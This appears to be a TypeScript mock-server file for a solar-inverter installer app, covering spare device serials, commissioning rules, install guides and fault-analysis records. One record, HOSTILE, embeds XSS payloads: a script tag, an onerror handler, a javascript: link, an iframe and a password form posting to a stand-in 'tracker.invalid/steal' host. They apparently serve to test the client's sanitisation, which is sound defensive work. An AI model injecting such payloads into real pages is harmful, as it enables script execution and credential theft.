/**
 * The installer's side of the demo world: spare hardware with fixed serial numbers (so that labels
 * can be printed once and scanned against any fresh server), the rules of commissioning, the fault
 * analysis and the install guides. Everything else lives in the model; this file only adds the
 * spare devices to it and reads it.
 */
import type { FaultRecord, InstallerDevice, MountedDevice } from '../../src/network/installApi'
import type { Model } from './model'
import type { DeviceRecord, StationRecord, UserAccount } from './types'
import { hash } from './random'

// ---- spare hardware ------------------------------------------------------------------------------

interface SpareInverter {
  sn: string
  model: string
  maker: string
  ratedPower: number
  /** reports through its own 4G module: commissioning needs no dongle */
  builtInLink: boolean
}

const CY = '辰曜电气'
const LT = '澜拓能源'

/** New inverters, not yet commissioned. */
export const SPARE_INVERTERS: readonly SpareInverter[] = [
  { sn: 'INV4G26010001', model: 'CY-50K-M3', maker: CY, ratedPower: 50, builtInLink: true },
  { sn: 'INV4G26010002', model: 'CY-60K-M3', maker: CY, ratedPower: 60, builtInLink: true },
  { sn: 'INV4G26010003', model: 'LT50TL', maker: LT, ratedPower: 50, builtInLink: true },
  { sn: 'INV4G26010004', model: 'LT110TL-H', maker: LT, ratedPower: 110, builtInLink: true },
  { sn: 'INV4G26010005', model: 'CY-50K-M3', maker: CY, ratedPower: 50, builtInLink: true },
  { sn: 'INV4G26010006', model: 'LT60TL', maker: LT, ratedPower: 60, builtInLink: true },
  { sn: 'INV26010101', model: 'CY-50K-M3', maker: CY, ratedPower: 50, builtInLink: false },
  { sn: 'INV26010102', model: 'CY-60K-M3', maker: CY, ratedPower: 60, builtInLink: false },
  { sn: 'INV26010103', model: 'LT50TL', maker: LT, ratedPower: 50, builtInLink: false },
  { sn: 'INV26010104', model: 'LT60TL', maker: LT, ratedPower: 60, builtInLink: false },
  { sn: 'INV26010105', model: 'CY-110K-HV', maker: CY, ratedPower: 110, builtInLink: false },
  { sn: 'INV26010106', model: 'CY-50K-M3', maker: CY, ratedPower: 50, builtInLink: false },
  { sn: 'INV26010107', model: 'LT50TL', maker: LT, ratedPower: 50, builtInLink: false },
  { sn: 'INV26010108', model: 'CY-60K-M3', maker: CY, ratedPower: 60, builtInLink: false },
]

/** New dongles (data collectors), plugged into nothing yet. */
export const SPARE_DONGLES: readonly { sn: string; model: string }[] = [
  { sn: 'VGD26010001', model: 'VG-4G-100' },
  { sn: 'VGD26010002', model: 'VG-4G-100' },
  { sn: 'VGD26010003', model: 'VG-ETH-200' },
  { sn: 'VGD26010004', model: 'VG-4G-100' },
  { sn: 'VGD26010005', model: 'VG-ETH-200' },
  { sn: 'VGD26010006', model: 'VG-4G-100' },
  { sn: 'VGD26010007', model: 'VG-4G-100' },
  { sn: 'VGD26010008', model: 'VG-ETH-200' },
]

/** Adds the spare hardware to the model (once; the serials are the same on every start). */
export function addSpares(model: Model): void {
  for (const d of SPARE_DONGLES) {
    model.addDevice({
      deviceSn: d.sn,
      deviceType: 'gateway',
      deviceName: '待装数据采集器',
      model: d.model,
      maker: '维尔塔电子',
      factoryName: '维尔塔电子',
      firmware: 'V1.2.07',
      agreementType: 'MQTT',
    })
  }
  SPARE_INVERTERS.forEach((inv, i) => {
    const mppt = inv.ratedPower >= 110 ? 10 : inv.ratedPower >= 60 ? 6 : 4
    model.addDevice({
      deviceSn: inv.sn,
      deviceType: 'inverter',
      deviceName: `${i + 1}#逆变器`,
      model: inv.model,
      maker: inv.maker,
      factoryName: inv.maker,
      firmware: 'V3.0.01',
      ratedPower: inv.ratedPower,
      mpptCount: mppt,
      stringCount: mppt * 2,
      stringTypes: '0'.repeat(mppt * 2),
    })
  })
}

const BUILT_IN_LINK = new Set(SPARE_INVERTERS.filter((i) => i.builtInLink).map((i) => i.sn))

// ---- who may do what -------------------------------------------------------------------------------

export const MSG_NO_RIGHT = '无权进行设备调试'
export const MSG_INVALID_SN = '序列号无效'
export const MSG_FOREIGN_DEVICE = '该设备已安装在您无权查看的电站'
export const MSG_NO_STATION = '电站不存在或无权访问'
export const MSG_GATEWAY_ELSEWHERE = '该采集器已绑定其他电站'

/** Installers and dealers commission devices; owners only watch. */
export function mayCommission(user: UserAccount): boolean {
  return user.roles.includes('Installer') || user.roles.includes('Dealer')
}

/** Serial numbers as printed on the labels: letters, digits and dashes. */
export function isSerialText(sn: string): boolean {
  return /^[A-Za-z0-9-]{6,32}$/.test(sn)
}

export type Lookup = { kind: 'invalid' } | { kind: 'foreign' } | { kind: 'new'; device: DeviceRecord } | { kind: 'installed'; device: DeviceRecord }

/** What an inverter serial is worth to a user. */
export function lookupInverter(model: Model, user: UserAccount, sn: string): Lookup {
  if (!isSerialText(sn)) return { kind: 'invalid' }
  const device = model.deviceBySn.get(sn)
  if (!device || device.deviceType !== 'inverter') return { kind: 'invalid' }
  if (device.stationCode === '') return { kind: 'new', device }
  return model.canSeeStation(user, device.stationCode) ? { kind: 'installed', device } : { kind: 'foreign' }
}

/** true: the inverter already has a data path (a built-in link or a gateway), no dongle is needed. */
export function hasDataLink(device: DeviceRecord): boolean {
  return BUILT_IN_LINK.has(device.deviceSn) || device.gatewaySn !== ''
}

/** A dongle the user may plug in: a known gateway that is free or in a station the user sees. */
export function usableDongle(model: Model, user: UserAccount, gatewayCode: string): DeviceRecord | undefined {
  const g = gatewayCode ? model.deviceBySn.get(gatewayCode) : undefined
  if (!g || g.deviceType !== 'gateway') return undefined
  if (g.stationCode !== '' && !model.canSeeStation(user, g.stationCode)) return undefined
  return g
}

/** The stations an inverter can go into: those the user sees that have a PV part. */
export function mountableStations(model: Model, user: UserAccount): StationRecord[] {
  return model.stationsOf(user).filter((s) => s.stationType !== '1')
}

// ---- records ---------------------------------------------------------------------------------------

/** The picture of a model series; null where the platform has none (the client shows its default). */
export function pictureOf(modelName: string): string | null {
  return modelName.startsWith('CY-') ? '/static/install/inverter-cy.png' : null
}

export function installerRecord(d: DeviceRecord): Required<InstallerDevice> {
  return {
    sn: d.deviceSn,
    model: d.model,
    pic: pictureOf(d.model),
    exist: d.stationCode !== '',
    ratedPower: d.ratedPower,
    deviceSn: d.deviceSn,
    stationCode: d.stationCode || null,
  }
}

export function mountedRecord(d: DeviceRecord): MountedDevice {
  return { sn: d.deviceSn, model: d.model, pic: pictureOf(d.model), ratedPower: d.ratedPower }
}

// ---- install guides --------------------------------------------------------------------------------

const GUIDES: Record<string, string[]> = {
  cy: ['/static/install/guide/cy-1.png', '/static/install/guide/cy-2.png', '/static/install/guide/cy-3.png', '/static/install/guide/cy-4.png'],
  lt: ['/static/install/guide/lt-1.png', '/static/install/guide/lt-2.png', '/static/install/guide/lt-3.png'],
}

/** The guide of a model, in showing order; the high-voltage models have none yet. */
export function installGuide(modelName: string): string[] {
  if (/^CY-\d+K-M3$/.test(modelName)) return GUIDES.cy
  if (/^LT\d+TL$/.test(modelName)) return GUIDES.lt
  return []
}

// ---- fault analysis --------------------------------------------------------------------------------

const escapeHtml = (s: string) => s.replace(/[&<>"']/g, (c) => `&#${c.charCodeAt(0)};`)

/** One sentence per step, as the analysis service writes its advice. */
function adviceHtml(text: string): string {
  const steps = text
    .split(/[；;]/)
    .map((s) => s.trim())
    .filter(Boolean)
  return `<p><strong>处理步骤</strong></p><ol>${steps.map((s) => `<li>${escapeHtml(s)}</li>`).join('')}</ol>`
}

const INSULATION: FaultRecord = {
  detailId: 'FA-INS',
  failureName: '直流侧绝缘阻抗偏低',
  suggest:
    '<p>检测到直流侧对地绝缘阻抗为 <strong>0.42 MΩ</strong>，低于 <em>1 MΩ</em> 的并网要求。</p>' +
    '<ol><li>断开逆变器直流开关，等待 <strong>5 分钟</strong>后再操作。</li>' +
    '<li>用绝缘电阻表逐路测量组串正、负极对地阻抗。</li>' +
    '<li>更换破损电缆或进水的 MC4 接头，恢复后重新并网。</li></ol>' +
    '<p style="color:#d4380d">注意：雨后清晨阻抗偏低属常见现象，日照后仍未恢复再处理。</p>',
  pic: ['/static/install/suggest/insulation.png'],
}

const REVERSED: FaultRecord = {
  detailId: 'FA-REV',
  failureName: 'PV3 组串反接',
  suggest:
    '<p>PV3 组串电压为负值，组串正负极接反。</p>' +
    '<ul><li>断开直流开关后交换 PV3 的正负极接头。</li><li>接头必须<strong>听到锁扣声</strong>。</li></ul>' +
    '<p>详见<a href="https://www.veltaro.cn/help/pv-wiring">接线说明</a>。</p>',
  pic: ['/static/install/suggest/string.png'],
}

const UNREADABLE: FaultRecord = { detailId: 'FA-METER', failureName: '电表通信中断', suggest: '', pic: [] }

/** A record whose advice arrived with markup a page must never run. */
export const HOSTILE: FaultRecord = {
  detailId: 'FA-COM',
  failureName: '通信模块异常',
  suggest:
    '<p>通信模块多次重启。<script>window.__hostile = "script"; alert("script")</script></p>' +
    '<p><img src="x" onerror="window.__hostile = \'onerror\'; alert(\'onerror\')">请重新插拔采集器。</p>' +
    "<p><a href=\"javascript:window.__hostile='link';alert('link')\">查看重启记录</a></p>" +
    '<iframe src="https://tracker.invalid/frame" width="300" height="200"></iframe>' +
    '<p style="position:fixed;inset:0;z-index:9999;background:#fff">固件版本过旧时请联系售后升级。</p>' +
    '<form action="https://tracker.invalid/steal"><input name="password"></form>',
  pic: ['/static/install/suggest/dongle.png'],
}

const GRID_FLICKER: FaultRecord = {
  detailId: 'FA-GRID',
  failureName: '电网电压波动',
  suggest: '<p>并网点电压在 <strong>253 V</strong> 上下波动，逆变器间歇降额。</p><p>请联系供电部门核查线路电压。</p>',
  pic: [],
}

/**
 * Devices whose analysis the demo fixes: the first inverter of the installer's first station has
 * standing faults (among them the hostile record), the second one has a fault that comes and goes
 * by the minute.
 */
export interface Showcase {
  standing?: string
  flickering?: string
}

export function showcaseOf(model: Model, installer: UserAccount | undefined): Showcase {
  if (!installer) return {}
  const station = mountableStations(model, installer).find((s) => model.devicesOf(s.stationCode, 'inverter').length >= 2)
  if (!station) return {}
  const [first, second] = model.devicesOf(station.stationCode, 'inverter')
  return { standing: first.deviceSn, flickering: second.deviceSn }
}

/** The fault flickers on for about half of the minutes. */
export function flickerOn(sn: string, now: Date): boolean {
  return hash(sn, Math.floor(now.getTime() / 60000)) % 2 === 0
}

/** The faults the analysis finds on a device at a moment: its open alarms and the showcase records. */
export function failureAnalysis(model: Model, device: DeviceRecord, now: Date, showcase: Showcase): FaultRecord[] {
  const out: FaultRecord[] = []
  if (device.deviceSn === showcase.standing) out.push(INSULATION, REVERSED, HOSTILE, UNREADABLE)
  if (device.deviceSn === showcase.flickering && flickerOn(device.deviceSn, now)) out.push(GRID_FLICKER)
  for (const a of model.alarmsOf(device.stationCode)) {
    if (a.deviceSn !== device.deviceSn || a.recoveryTime !== '' || a.level < 2) continue
    out.push({ detailId: a.alarmCode, failureName: a.name, suggest: a.suggest ? adviceHtml(a.suggest) : '', pic: [] })
  }
  return out
}
